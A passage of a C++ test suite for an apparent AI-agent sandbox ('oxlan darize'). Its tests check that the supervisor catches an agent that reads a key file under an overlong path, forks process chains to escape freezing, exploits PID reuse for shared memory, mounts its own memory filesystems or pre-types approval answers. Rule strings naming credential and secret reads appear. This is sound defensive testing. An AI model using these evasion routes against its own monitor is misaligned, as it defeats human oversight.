      for (const std::string& word : oxlan_argv({"darize", "run", "--timeout", std::to_string(c.timeout), "--policy",
                                                 "web_scrape", OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "60",
                                                 "open-many:" + std::to_string(c.files) + c.words})) {
        argv.push_back(word);
      }
      SignalledRun run(argv, oxlan_options({}));
      ASSERT_TRUE(run.started());
      ASSERT_TRUE(oxlan::testing::eventually([&] { return slurp(pids_file).find("ready") != std::string::npos; },
                                             std::chrono::seconds(60)))
          << output.read(run);
      const pid_t agent = written_pids(pids_file).front();
      const auto entry = agent_entry(agent);
      ASSERT_TRUE(entry);
      // The verdict comes at the next look, the time-out within a look of its time: on a loaded
      // machine, well within a few seconds more.
      const auto since = std::chrono::steady_clock::now();
      const bool stopped = oxlan::testing::eventually([&] { return ended_or_replaced(agent, entry->start_time); },
                                                      std::chrono::seconds(c.timeout > 10 ? 8 : c.timeout + 8));
      const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - since).count();
      const std::string& out = output.read(run);
      const auto ended = run.finish();
      EXPECT_TRUE(stopped) << "the agent ran on " << took << " s while the output waited";
      EXPECT_EQ(ended.exit_code, 0) << ended.out;
      const std::vector<std::string> lines = common::text::split(out, "\n");
      std::vector<std::string> report;
      std::size_t denied = 0;
      std::size_t left_out = 0;
      for (const std::string& line : lines) {
        if (line.starts_with("  [DENY]  File access: " + pids_file.string() + ".open.")) ++denied;
        constexpr std::string_view kLeftOut = " lines left out: the output was not read in time)";
        if (line.starts_with("  (") && line.ends_with(kLeftOut)) {
          const std::string count = line.substr(3, line.size() - 3 - kLeftOut.size());
          ASSERT_EQ(count.find_first_not_of("0123456789"), std::string::npos) << line;
          left_out += std::stoul(count);
        }
      }
      const std::vector<std::string> ending{c.stop, "  EXECUTION SUMMARY", "  Status:      KILLED", c.reason};
      EXPECT_NE(lines_in_order(lines, ending), std::string::npos)
          << out.substr(out.size() - std::min<std::size_t>(out.size(), 4000));
      if (c.words == "+passwd") {
        // Every line, in order: each file's, then the verdict.
        EXPECT_EQ(denied, static_cast<std::size_t>(c.files));
        EXPECT_EQ(left_out, 0u);
        EXPECT_NE(lines_in_order(lines, {"  [DENY]  File access: " + pids_file.string() + ".open.0." +
                                             std::to_string(c.files - 1) + "." + std::string(160, 'x'),
                                         c.stop}),
                  std::string::npos);
      } else {
        // Past what may wait, lines were left out, and said to be: what was written while the
        // agent ran is bounded (the summary after it, which lists every denial, is whole).
        EXPECT_GT(left_out, 0u);
        EXPECT_LT(out.find("  EXECUTION SUMMARY"), std::size_t{3} << 20);
      }
      EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    }
  }
}

// A signal that comes once a run has ended by itself, while its summary waits for a reader,
// finds nothing left to stop: on both roads the run ends with the status its summary shows, and
// the summary comes whole, with no word of an interruption.
TEST_F(RunProgramTest, ASignalWhileTheSummaryWaitsForItsReaderLeavesTheRunsOwnStatus) {
  fs::create_directories(home / ".oxlan");
  std::ofstream(home / ".oxlan/config.json") << R"({"mode": "balanced", "first_run_complete": true})";
  // Twenty lines of 8 KiB: the output shown after the run's end is more than a pipe holds.
  const fs::path task =
      home.write("loud.sh",
                 "#!/bin/sh\nline=x\nfor _ in 1 2 3 4 5 6 7 8 9 10 11 12 13; do line=$line$line; done\n"
                 "for _ in 1 2 3 4 5 6 7 8 9 10 11 12 13 14 15 16 17 18 19 20; do\n"
                 "  printf '%s\\n' \"$line\"\ndone\n");
  fs::permissions(task, fs::perms::owner_all);
  const std::string line(8192, 'x');
  const struct {
    std::string name;
    std::vector<std::string> args;
    std::string status;  // how the line of the run's status begins
  } roads[] = {
      {"darize run",
       {"darize", "run", "--timeout", "60", "--policy", "web_scrape", task.string()},
       "  Status:      COMPLETED"},
      {"the engine road", {"darize", "--timeout", "60", "--run", task.string()}, "\u2705 Task completed safely ("},
  };
  for (const auto& road : roads) {
    for (const int signal : {SIGTERM, SIGINT}) {
      SCOPED_TRACE(road.name + ", " + ::sigabbrev_np(signal));
      UnreadOutput output(home / ("output-" + std::to_string(signal) + "-" + road.args[1]));
      ASSERT_TRUE(output.ready());
      std::vector<std::string> argv{"/bin/sh", "-c", "out=$1; shift; exec \"$@\" >\"$out\"", "sh", output.path()};
      for (const std::string& word : oxlan_argv(road.args)) argv.push_back(word);
      SignalledRun run(argv, oxlan_options({}));
      ASSERT_TRUE(run.started());
      // More than the run writes before its end: the output shown after it has begun, and more of
      // it than the pipe takes is still to come.
      ASSERT_TRUE(oxlan::testing::eventually([&] { return output.waiting() >= 16384; }, std::chrono::seconds(60)))
          << output.read(run);
      ASSERT_EQ(::kill(run.pid(), signal), 0);
      const std::string& out = output.read(run);
      const auto ended = run.finish();
      EXPECT_EQ(ended.exit_code, 0) << ended.out;
      EXPECT_EQ(times_in(out, line + "\n"), 20u);
      EXPECT_TRUE(has_line_like(out, road.status, "")) << out.substr(out.rfind(line) + line.size());
      EXPECT_EQ(out.find("Interrupted"), std::string::npos) << out.substr(out.rfind(line) + line.size());
    }
  }
}

// A question shows after every line written before it, and is answered only once it has shown:
// keys typed while its terminal holds it back (paused with Ctrl+S before the run began) answer
// nothing.
TEST_F(RunProgramTest, AQuestionItsTerminalHoldsBackTakesNoAnswerBeforeItShows) {
  UnreadOutput terminal(std::nullopt);
  ASSERT_TRUE(terminal.ready());
  ASSERT_TRUE(terminal.pause());
  const std::string mark = "held-back-" + std::to_string(::getpid());
  std::vector<std::string> argv{"/bin/sh", "-c", "exec \"$@\" <\"$0\" >\"$0\"", terminal.path()};
  for (const std::string& word : oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy",
                                             "web_scrape", "sh", "-c", "sleep 50; : " + mark})) {
    argv.push_back(word);
  }
  SignalledRun run(argv, oxlan_options({}));
  ASSERT_TRUE(run.started());
  const auto held = [&] {
    std::vector<pid_t> agents = oxlan::testing::live_processes_naming(mark);
    std::erase(agents, run.pid());
    return !agents.empty() && all_held(agents);
  };
  // The agent is held once its question is put.
  ASSERT_TRUE(oxlan::testing::eventually(held)) << terminal.read(run);
  // Keys typed again and again while the question waits to show, for as long as a question that
  // took them would need to start reading (the agent would then run on): none answers it.
  const auto typing_until = std::chrono::steady_clock::now() + std::chrono::seconds(2);
  while (std::chrono::steady_clock::now() < typing_until && held()) {
    ASSERT_TRUE(terminal.type("2\n"));
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  const std::string allowed = "[ALLOW] Process execution: sh";
  const std::string& shown = terminal.read(run, [&](const std::string& text) {
    return text.ends_with("Your choice [1/2/3]: ") || text.find(allowed) != std::string::npos;
  });
  if (shown.ends_with("Your choice [1/2/3]: ")) {
    ASSERT_TRUE(terminal.type("1\n"));
  }
  const std::string& out = terminal.read(run, [&](const std::string& text) {
    return text.find(allowed) != std::string::npos || text.find("EXECUTION SUMMARY") != std::string::npos;
  });
  if (out.find(allowed) != std::string::npos) ::kill(run.pid(), SIGTERM);
  const std::string all = terminal.read(run);
  const auto ended = run.finish();
  EXPECT_NE(lines_in_order(common::text::split(all, "\n"),
                           {"  Starting process...", "  [SUPERVISED] Action requires approval:", "    Target:    sh"}),
            std::string::npos)
      << all;
  EXPECT_EQ(all.find("[ALLOW] Process execution"), std::string::npos) << all;
  EXPECT_TRUE(has_line_like(all, "  Reason:      QUARANTINE: [SUPERVISED] Blocked by user: ", "")) << all;
  EXPECT_EQ(ended.exit_code, 0) << ended.out;
  EXPECT_EQ(kill_survivors(mark), 0u);
}

// ---- A file under a path too long for its descriptor's link ----

// A key file held open 25 folders of 200 characters down (every call that made the path short,
// the path 5,000 characters, too long for the kernel to write into the descriptor's link) is
// judged as it would be five folders down: the watch rebuilds its path. A folder held there, whose
// path cannot be rebuilt, stops the agent: the watch does not pass over what it cannot name.
TEST_F(RunProgramTest, AFileUnderAPathTooLongForItsLinkIsNotPassedOver) {
  // The agent under an interpreter's name, which code_execution lets run.
  const fs::path programs = home / "programs";
  fs::create_directories(programs);
  fs::create_symlink(OXLAN_TEST_AGENT, programs / "python3");
  const std::string path_variable = programs.string() + ":" + OXLAN_FAKES_DIR + ":/usr/bin:/bin";
  const std::string deep_name(200, 'd');
  std::string deep_path = fs::canonical(home.path()).string();
  for (int depth = 0; depth < 25; ++depth) deep_path += "/" + deep_name;
  for (const std::string mode : {"deep-pem", "deep-folder"}) {
    SCOPED_TRACE(mode);
    const fs::path pids_file = home / ("agent-pids-" + mode);
    const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "code_execution", "python3",
                               pids_file.string(), "0", "0", "10", mode},
                              {{"PATH", path_variable}});
    oxlan::testing::remove_deep(home.path(), deep_name);
    const std::vector<std::string> lines = common::text::split(slurp(pids_file), "\n");
    ASSERT_EQ(lines.size(), 3u) << run.out;  // the pid, "ready", and the empty rest
    const std::string failed_closed =
        "  [KILL]  Watch failed: process " + lines[0] + " holds open a file whose path is too long to read";
    if (mode == "deep-pem" && oxlan::testing::opened_again_for_long_paths(home.path())) {
      EXPECT_TRUE(has_line(run.out, "  [KILL]  File access: " + deep_path + "/server.pem")) << run.out;
      EXPECT_TRUE(has_line(run.out, "         Rule: Kill on credential/secret/memory file reads")) << run.out;
    } else {
      EXPECT_TRUE(has_line_like(run.out, failed_closed, ")")) << run.out;
    }
    EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
    EXPECT_EQ(run.out.find("COMPLETED SAFELY"), std::string::npos) << run.out;
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// ---- end of a file under a path too long for its descriptor's link ----

// ---- A segment listed before the agent started ----

// The figure of a run's memory stop ("  [KILL]  Memory limit exceeded: 160MB > 128MB"); -1 when
// there is none.
double memory_stop_mb(const std::string& text) {
  constexpr std::string_view kHead = "  [KILL]  Memory limit exceeded: ";
  for (const std::string& line : common::text::split(text, "\n")) {
    if (line.starts_with(kHead)) return std::stod(line.substr(kHead.size()));
  }
  return -1.0;
}

// What one run of the test below found.
struct RunBeside {
  int exit_status = -1;  // the agent's, from the summary (5: the number was taken first)
  std::string out;
  pid_t other = -1;
  bool still_there = false;  // the other program's segment
  pid_t kept_maker = -1;     // as the kernel names it
  std::vector<std::string> left;
  bool recorded = false;  // the agent wrote down the segment its child made
};

// Another program makes a 200 MB segment, touches it last at the start of a second, and ends; at
// once a run starts an agent whose first act gives a child its maker's number, in that same second,
// before any look: the run read the list before the agent started, so that segment is neither
// counted against the agent's limit (128 MB) nor removed, nor is its maker in doubt. The segment
// the child makes at once, in its own first second, is the agent's, counted and removed: in one
// run 150 MB (over the limit), in each of the others 8 MB. The child lives on until a look has
// met it, however late a loaded machine makes that look. Twenty runs, four at a time, each alike.
TEST_F(RunProgramTest, ASegmentListedBeforeTheAgentStartedIsNeverTheAgents) {
  if (::geteuid() != 0) GTEST_SKIP() << "only root may give a process the number it wants";
  constexpr int kStreams = 4;
  constexpr int kRunsEach = 5;
  const auto one_run = [this](const std::string& name, bool over_the_limit) {
    RunBeside found;
    const std::optional<ForeignSegment> other = segment_another_program_left(true);
    if (!other) return found;
    found.other = other->maker;
    const fs::path pids_file = home / ("agent-pids-" + name);
    // The agent wrote its own number before it started the child that a look has now met.
    found.out =
        oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction", OXLAN_TEST_AGENT, pids_file.string(),
               "0", "0", "30", "take-pid-at-once:" + std::to_string(other->maker) + (over_the_limit ? "x150" : "x8")},
              {}, std::nullopt, tell_once(pids_file, "Child process: "))
            .out;
    shmid_ds kept{};
    found.still_there = ::shmctl(other->id, IPC_STAT, &kept) == 0;
    found.kept_maker = kept.shm_cpid;
    if (found.still_there) ::shmctl(other->id, IPC_RMID, nullptr);
    found.left = segments_left(pids_file);
    for (const std::string& row : found.left) ::shmctl(std::stoi(common::text::split(row)[1]), IPC_RMID, nullptr);
    found.recorded = slurp(pids_file).find("segment ") != std::string::npos;
    for (const int status : {0, 5, 6}) {
      if (has_line(found.out, "  Exit code:   " + std::to_string(status))) found.exit_status = status;
    }
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    return found;
  };
  std::vector<std::vector<RunBeside>> streams(kStreams);
  {
    std::vector<std::jthread> running;
    for (int stream = 0; stream < kStreams; ++stream) {
      running.emplace_back([&, stream] {
        // A number another process took before the agent could have it leaves that run out.
        for (int attempt = 0; attempt < kRunsEach + 3; ++attempt) {
          const bool over_the_limit = stream == 0 && streams[stream].empty();
          RunBeside run = one_run(std::to_string(stream) + "-" + std::to_string(attempt), over_the_limit);
          if (run.exit_status == 5) continue;
          const bool no_choice = run.exit_status == 6;
          streams[stream].push_back(std::move(run));
          if (no_choice || streams[stream].size() == kRunsEach) break;
        }
      });
    }
  }
  int runs = 0;
  for (const std::vector<RunBeside>& stream : streams) {
    for (const RunBeside& run : stream) {
      if (run.exit_status == 6) GTEST_SKIP() << "this system lets no process choose its number";
      SCOPED_TRACE("run " + std::to_string(++runs));
      ASSERT_NE(run.other, -1) << "the other program could not make its segment";
      EXPECT_TRUE(run.still_there) << run.out;
      EXPECT_EQ(run.kept_maker, run.other);
      EXPECT_EQ(run.out.find("cannot see the maker of shared memory segment"), std::string::npos) << run.out;
      // Its own, and no more: only the first run of the first stream made more than the limit.
      const double stopped_at = memory_stop_mb(run.out);
      if (&stream == &streams.front() && &run == &stream.front()) {
        EXPECT_GT(stopped_at, 128.0) << run.out;
        EXPECT_LT(stopped_at, 300.0) << run.out;
        EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
      } else {
        EXPECT_EQ(stopped_at, -1.0) << run.out;
        EXPECT_EQ(run.exit_status, 0) << run.out;
      }
      EXPECT_TRUE(has_line(run.out, "  [NOTE] Removed 1 shared memory segment(s) the agent left")) << run.out;
      EXPECT_EQ(run.left, std::vector<std::string>{}) << run.out;
      EXPECT_TRUE(run.recorded) << run.out;
    }
  }
  if (runs < kStreams * kRunsEach)
    GTEST_SKIP() << "the other program's number was taken before the agent could have it";
}

// ---- end of a segment listed before the agent started ----

// ---- A segment made under the number of a process of the agent that has ended ----

// A child of the agent that a look saw ends, and a later look finds it gone; another program is
// then given its number, makes a 200 MB segment and ends. That segment is not the agent's: it is
// neither counted against the agent's limit (128 MB) nor removed with it, nor is its maker in doubt.
TEST_F(RunProgramTest, ASegmentMadeUnderTheNumberOfAnEndedProcessOfTheAgentIsNotTheAgents) {
  if (::geteuid() != 0) GTEST_SKIP() << "only root may give a process the number it wants";
  bool no_choice = false;
  int roads = 0;
  const bool both = on_each_users_road(
      home.path(), [this] { return run_as_nobody(); },
      [&] {
        const std::string road = std::to_string(++roads);
        const fs::path pids_file = home / ("agent-pids-" + road);
        SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "api_interaction",
                                     OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "30", "gone-child:3"}),
                         oxlan_options({}));
        ASSERT_TRUE(run.started());
        // Each file the agent opens is shown once a look has read it, after that look is over.
        const auto shown = [&](const std::string& suffix) {
          return run.wait_for_text("File access: " + pids_file.string() + suffix + "\n");
        };
        const auto tell_agent = [&pids_file] { return ::kill(written_pids(pids_file).front(), SIGUSR1) == 0; };
        ASSERT_TRUE(shown(".child")) << run.finish().out;
        const std::vector<pid_t> pids = written_pids(pids_file);
        ASSERT_EQ(pids.size(), 2u) << run.finish().out;
        // The child ends before the agent opens the first file; the look that shows it may have read
        // the processes before, the one that shows the second read them after.
        ASSERT_TRUE(tell_agent());
        ASSERT_TRUE(shown(".1")) << run.finish().out;
        ASSERT_TRUE(tell_agent());
        ASSERT_TRUE(shown(".2")) << run.finish().out;
        const fs::path other_file = home / ("other-" + road);
        common::ProcessOptions options;
        options.timeout = std::chrono::seconds(60);
        const common::ProcessResult other =
            proc_control::run_process({OXLAN_TEST_AGENT, other_file.string(), "0", "0", "0",
                                       "take-pid-at-once:" + std::to_string(pids[1]) + "x200"},
                                      options, proc_info::kSystemProcRoot);
        int id = -1;
        for (const std::string& line : common::text::split(slurp(other_file), "\n")) {
          if (line.starts_with("segment ")) id = std::stoi(line.substr(8));
        }
        // A look after the segment was made, then the agent ends.
        ASSERT_TRUE(tell_agent());
        static_cast<void>(shown(".3"));
        static_cast<void>(tell_agent());
        const auto ended = run.finish();
        shmid_ds kept{};
        const bool still_there = id >= 0 && ::shmctl(id, IPC_STAT, &kept) == 0;
        if (still_there) ::shmctl(id, IPC_RMID, nullptr);
        EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
        if (other.exit_code == 6) {
          no_choice = true;
          return;
        }
        ASSERT_EQ(other.exit_code, 0) << "the other program was not given the child's number " << pids[1];
        EXPECT_FALSE(has_line_like(ended.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << ended.out;
        EXPECT_EQ(ended.out.find("shared memory segment(s) the agent left"), std::string::npos) << ended.out;
        EXPECT_EQ(ended.out.find("cannot see the maker of shared memory segment"), std::string::npos) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  Exit code:   0")) << ended.out;
        EXPECT_TRUE(still_there) << ended.out;
        EXPECT_EQ(kept.shm_cpid, pids[1]);
      });
  if (no_choice) GTEST_SKIP() << "this system lets no process choose its number";
  if (!both) GTEST_SKIP() << kNoOtherUser;
}

// ---- end of a segment made under the number of a process of the agent that has ended ----

// ---- Memory file systems the agent mounts itself ----

// Files of a memory file system that the agent mounts in a user and mount namespace of its own
// count against the limit, whatever its type: ramfs as tmpfs.
TEST_F(RunProgramTest, FilesOfEveryMemoryFileSystemTheAgentMountsCountAgainstTheLimit) {
  bool refused = false;
  int roads = 0;
  const bool both = on_each_users_road(
      home.path(), [this] { return run_as_nobody(); },
      [&] {
        ++roads;
        for (const std::string type : {"ramfs", "tmpfs"}) {
          SCOPED_TRACE(type);
          const fs::path pids_file = home / ("agent-pids-" + type + "-" + std::to_string(roads));
          const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction",
                                     OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "30", "mount:" + type + ":300"});
          EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
          if (has_line(run.out, "  Exit code:   4")) {
            refused = true;
            continue;
          }
          EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << run.out;
          EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
        }
      });
  if (refused) GTEST_SKIP() << "this system refuses a user namespace or a mount in one";
  if (!both) GTEST_SKIP() << kNoOtherUser;
}

// A file system that keeps nothing in memory (a devpts) that a look saw listed goes, and the
// memory file system the agent mounts next is given its device number: its files count all the
// same.
TEST_F(RunProgramTest, AMemoryFileSystemGivenTheDeviceNumberOfAGoneOneCountsAgainstTheLimit) {
  bool refused = false;
  bool not_reused = false;
  int roads = 0;
  const bool both = on_each_users_road(
      home.path(), [this] { return run_as_nobody(); },
      [&] {
        const fs::path pids_file = home / ("agent-pids-" + std::to_string(++roads));
        SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "api_interaction",
                                     OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "30", "remount:ramfs:300"}),
                         oxlan_options({}));
        ASSERT_TRUE(run.started());
        // A look has read the small file, and with it the agent's mount table.
        const bool seen = run.wait_for_text("File access: " + pids_file.string() + ".marker/small\n");
        if (seen) ::kill(written_pids(pids_file).front(), SIGUSR1);
        const auto ended = run.finish();
        EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
        if (has_line(ended.out, "  Exit code:   4")) {
          refused = true;
          return;
        }
        ASSERT_TRUE(seen) << ended.out;
        const std::string record = slurp(pids_file);
        if (record.find("device new") != std::string::npos) {
          not_reused = true;
          return;
        }
        ASSERT_NE(record.find("device reused"), std::string::npos) << record << ended.out;
        EXPECT_TRUE(has_line_like(ended.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
      });
  if (refused) GTEST_SKIP() << "this system refuses a user namespace or a mount in one";
  if (not_reused) GTEST_SKIP() << "the memory file system was not given the device number of the one that went";
  if (!both) GTEST_SKIP() << kNoOtherUser;
}

// ---- end of memory file systems the agent mounts itself ----

// ---- chains of processes that keep leaving the agent's tree ----

// Whether a run of this user's (`nobody`: of that user's) starts its agent in a cgroup of the
// run's own, whose end no fork outruns; as nobody, none can be made here.
bool runs_in_own_cgroup(bool nobody) {
  std::string why;
  return !nobody && proc_control::make_cgroup_hold(proc_info::kSystemProcRoot, &why) != nullptr;
}

// Whether `run`, which has said how its agent ended, said that it left processes of it running
// ("Stop failed"), as a run outside a cgroup of its own (`own_cgroup` false) may: chains of
// processes that fork and end at once can outrun its end on a machine that gives oxlan little time
// (two cores shared with busy loops). What it names is there: the chains of `pids_file` run on.
// Asked before the run is finished, whose reaper ends what is left.
bool named_left_running(const SignalledRun& run, const fs::path& pids_file, bool own_cgroup) {
  if (run.output().find("Stop failed") == std::string::npos) return false;
  EXPECT_FALSE(own_cgroup) << "a run in a cgroup of its own left processes running\n" << run.output();
  EXPECT_TRUE(oxlan::testing::chains_run_on(pids_file, std::chrono::milliseconds(300)))
      << "the run named processes left running, and none runs";
  return true;
}

// Chains of processes that fork, lead a session of their own and end, without pause (eight of
// them also sending each other SIGCONT), run nothing once the summary of their run is printed,
// whichever way the run ended: the agent's own end, the time-out, SIGTERM, SIGHUP or a KILL
// verdict, or, outside a cgroup of the run's own, the run says it left them running. So as this
// user and as one who is not root. Each run goes through a reaper of the test's own, which lets
// what the run left run on for half a second after it.
TEST_F(RunProgramTest, ChainsThatKeepLeavingTheTreeRunNothingOnceTheSummaryIsPrinted) {
  const struct {
    std::string ending;
    std::string chains;
    std::string seconds;  // the agent's own
    std::string timeout;
    int signal;
    bool connects;  // a KILL verdict (web_scrape refuses the loopback address)
    std::string shown;
  } cases[] = {
      {"the agent's end", "chain:8", "0", "60", 0, false, "  Exit code:   0"},
      {"the time-out", "chain:8", "60", "2", 0, false, "  [KILL]  Timeout exceeded: 2s"},
      {"SIGTERM", "chain:1", "60", "60", SIGTERM, false, "  [KILL]  Interrupted by SIGTERM"},
      {"SIGHUP", "chain:8", "60", "60", SIGHUP, false, "  [KILL]  Interrupted by SIGHUP"},
      {"a KILL verdict", "chain:8", "60", "60", 0, true, "         Rule: Kill on connection to non-whitelisted domain"},
  };
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    const bool own_cgroup = runs_in_own_cgroup(nobody);
    int case_number = 0;
    for (const auto& c : cases) {
      SCOPED_TRACE(c.ending + ", " + c.chains + (nobody ? ", as nobody" : ""));
      if (c.signal != 0 && oxlan::testing::signal_ignored_here(c.signal)) continue;
      LoopbackListener listener;
      const fs::path pids_file = home / ("chain-pids-" + std::to_string(++case_number) + (nobody ? "-nobody" : ""));
      SignalledRun run(reaped(oxlan_argv({"darize", "run", "--timeout", c.timeout, "--policy", "web_scrape",
                                          OXLAN_TEST_AGENT, pids_file.string(), "0",
                                          c.connects ? std::to_string(listener.port()) : "0", c.seconds, c.chains})),
                       oxlan_options({}));
      ASSERT_TRUE(run.started());
      if (c.signal != 0) {
        ASSERT_TRUE(oxlan::testing::eventually(
            [&] { return oxlan::testing::heartbeats(pids_file) > 0 || run.ends_within(std::chrono::milliseconds(0)); },
            std::chrono::minutes(2)));
        ASSERT_EQ(::kill(run.pid(), c.signal), 0);
      }
      // The summary's last line; what the chains count from here on ran after it.
      const bool summarized = run.wait_for_text("\n  Policy:      web_scrape\n");
      const std::uint64_t at_summary = oxlan::testing::heartbeats(pids_file);
      const bool left_running = summarized && named_left_running(run, pids_file, own_cgroup);
      const auto ended = run.finish();
      ASSERT_TRUE(summarized) << ended.out;
      EXPECT_GT(at_summary, 0u) << ended.out;
      if (!left_running) {
        EXPECT_EQ(oxlan::testing::heartbeats(pids_file), at_summary) << "the chains ran on after the summary";
      }
      EXPECT_TRUE(has_line(ended.out, c.shown)) << ended.out;
    }
  }
}

// While a question holds the agent, nothing of its chains runs, by every means the machine offers
// (and the only one a user who is not root has); refused, the run ends KILLED, and they run
// nothing after its summary. A cgroup holds them whole at once. A hold by ptrace takes each process
// as it is met alive: processes that start the next and end before they are met, faster than the
// hold meets any (on a loaded machine), cannot be held, nor can chains whose new members the hold
// keeps meeting round after round (on an idle one), and the run then ends KILLED before the
// question is asked.
TEST_F(RunProgramTest, AQuestionHoldsChainsThatKeepLeavingTheTree) {
#ifndef OXLAN_TEST_ENDPOINTS
  GTEST_SKIP() << "needs a build with OXLAN_TEST_ENDPOINTS=ON, whose program may be told how to hold";
#endif
  // This user's means, then (as root) those of a user who is not root: a ptrace stop.
  std::vector<std::pair<std::string, bool>> roads;
  for (const std::string& means : offered_hold_means()) roads.emplace_back(means, false);
  if (::geteuid() == 0) roads.emplace_back("any", true);
  int case_number = 0;
  for (const auto& [means, nobody] : roads) {
    if (nobody && !run_as_nobody()) GTEST_SKIP() << kNoOtherUser;
    SCOPED_TRACE(means + (nobody ? ", as nobody" : ""));
    const bool by_ptrace = means == "ptrace" || nobody;
    LoopbackListener listener;
    const fs::path pids_file = home / ("chain-question-" + std::to_string(++case_number));
    int keys = -1;
    const std::unique_ptr<SignalledRun> asking = supervised_agent(
        means, {pids_file.string(), "0", std::to_string(listener.port()), "60", "chain:8"}, keys, true);
    ASSERT_TRUE(asking && asking->started());
    SignalledRun& run = *asking;
    const bool asked = asked_about(run, keys, "Target:    127.0.0.1:" + std::to_string(listener.port()));
    if (asked) {
      EXPECT_GT(oxlan::testing::heartbeats(pids_file), 0u);
      EXPECT_TRUE(oxlan::testing::no_heartbeat_for(pids_file, std::chrono::seconds(1)))
          << "the chains ran while the question waited";
      ASSERT_EQ(::write(keys, "1\n", 2), 2) << run.finish().out;
    }
    const bool summarized = run.wait_for_text("\n  Policy:      api_interaction\n");
    const std::uint64_t at_summary = oxlan::testing::heartbeats(pids_file);
    const bool left_running =
        summarized && named_left_running(run, pids_file, !by_ptrace && runs_in_own_cgroup(nobody));
    const auto ended = run.finish();
    ::close(keys);
    ASSERT_TRUE(summarized) << ended.out;
    if (!left_running) {
      EXPECT_EQ(oxlan::testing::heartbeats(pids_file), at_summary) << "the chains ran on after the summary";
    }
    EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
    if (asked) {
      EXPECT_EQ(ended.out.find("Freeze"), std::string::npos) << ended.out;
    } else {
      EXPECT_TRUE(by_ptrace) << ended.out;
      EXPECT_TRUE(
          has_line(ended.out,
                   "  Reason:      Freeze failed: its processes keep starting others and ending "
                   "faster than they can be held") ||
          has_line(ended.out, "  Reason:      Freeze failed: the agent's tree keeps growing while it is being held"))
          << ended.out;
    }
  }
}

// A SIGKILL of oxlan, which it cannot take, leaves nothing of an agent that started in the run's
// cgroup running: its keeper kills everything in it within moments.
TEST_F(RunProgramTest, ASigkillOfTheRunnerLeavesNothingOfAnAgentInItsCgroup) {
#ifndef OXLAN_TEST_ENDPOINTS
  GTEST_SKIP() << "needs a build with OXLAN_TEST_ENDPOINTS=ON, whose program may be told how to hold";
#endif
  const std::vector<std::string> offered = offered_hold_means();
  if (std::find(offered.begin(), offered.end(), "cgroup2") == offered.end()) {
    GTEST_SKIP() << "this machine lets this user make no cgroup v2 of its own";
  }
  const fs::path pids_file = home / "chain-pids";
  // Through a reaper that lingers a minute once oxlan has ended, reaping what ends and ending
  // nothing itself: what the keeper did not end is seen running.
  std::vector<std::string> argv{OXLAN_TEST_REAPER, "60000"};
  const std::vector<std::string> runner = oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape",
                                                      OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "60", "chain:8"});
  argv.insert(argv.end(), runner.begin(), runner.end());
  SignalledRun run(argv, oxlan_options({{"OXLAN_TEST_HOLD", "cgroup2"}}));
  ASSERT_TRUE(run.started());
  ASSERT_TRUE(oxlan::testing::eventually([&] { return oxlan::testing::heartbeats(pids_file) > 100; }));
  const std::optional<std::string> left =
      oxlan::testing::sigkill_runner(run, [&] { return oxlan::testing::heartbeats(pids_file); });
  EXPECT_FALSE(left) << *left;
}

// `oxlan darize --run` of chains that keep leaving the task: the task completes, what it left is
// stopped, and nothing of it runs once that is said.
TEST_F(RunProgramTest, ATaskOfChainsThatKeepLeavingItRunsNothingOnceItsEndIsSaid) {
  fs::create_directories(home / ".oxlan");
  std::ofstream(home / ".oxlan/config.json") << R"({"mode": "balanced", "first_run_complete": true})";
  const fs::path pids_file = home / "chain-pids";
  SignalledRun run(reaped(oxlan_argv({"darize", "--timeout", "60", "--run", OXLAN_TEST_AGENT, pids_file.string(), "0",
                                      "0", "0", "chain:8"})),
                   oxlan_options({}));
  ASSERT_TRUE(run.started());
  const bool said = run.wait_for_text(" the task left running\n");
  const std::uint64_t at_end = oxlan::testing::heartbeats(pids_file);
  const auto ended = run.finish();
  ASSERT_TRUE(said) << ended.out;
  EXPECT_NE(ended.out.find("Task completed safely"), std::string::npos) << ended.out;
  EXPECT_GT(at_end, 0u);
  EXPECT_EQ(oxlan::testing::heartbeats(pids_file), at_end) << "the chains ran on after the task's end was said";
}

// ---- end of chains of processes that keep leaving the agent's tree ----

}  // namespace
}  // namespace oxlan::darize
